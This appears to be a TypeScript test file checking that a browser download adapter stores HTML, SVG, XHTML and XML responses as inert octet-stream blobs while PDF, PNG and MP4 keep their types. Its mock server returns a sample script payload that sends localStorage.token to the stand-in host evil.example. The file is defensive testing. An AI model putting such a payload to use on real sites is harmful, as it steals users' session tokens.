import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { resolveObjectURL } from 'node:buffer';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { webNet } from './net';

// The browser adapter's download against a real HTTP server: what it keeps under a blob:
// address of the application's own origin must never be something that runs as a page.

let server: http.Server;
let base: string;
beforeAll(async () => {
  server = http.createServer((req, res) => {
    const type = decodeURIComponent(req.url!.slice(1));
    res.setHeader('content-type', type);
    res.end('<script>fetch("//evil.example/?"+localStorage.token)</script>');
  });
  await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
  base = `http://127.0.0.1:${(server.address() as AddressInfo).port}/`;
});
afterAll(() => new Promise<void>((r) => server.close(() => r())));

describe('downloaded files', () => {
  it.each([
    ['text/html; charset=utf-8', 'application/octet-stream'],
    ['image/svg+xml', 'application/octet-stream'],
    ['application/xhtml+xml', 'application/octet-stream'],
    ['text/xml', 'application/octet-stream'],
    ['application/pdf', 'application/pdf'],
    ['image/png', 'image/png'],
    ['video/mp4', 'video/mp4'],
  ])('served as %s are held as %s', async (served, held) => {
    const r = await webNet().download({ url: base + encodeURIComponent(served), timeout: 5000 });
    expect(r.statusCode).toBe(200);
    expect(resolveObjectURL(r.tempFilePath)?.type).toBe(held);
  });
});
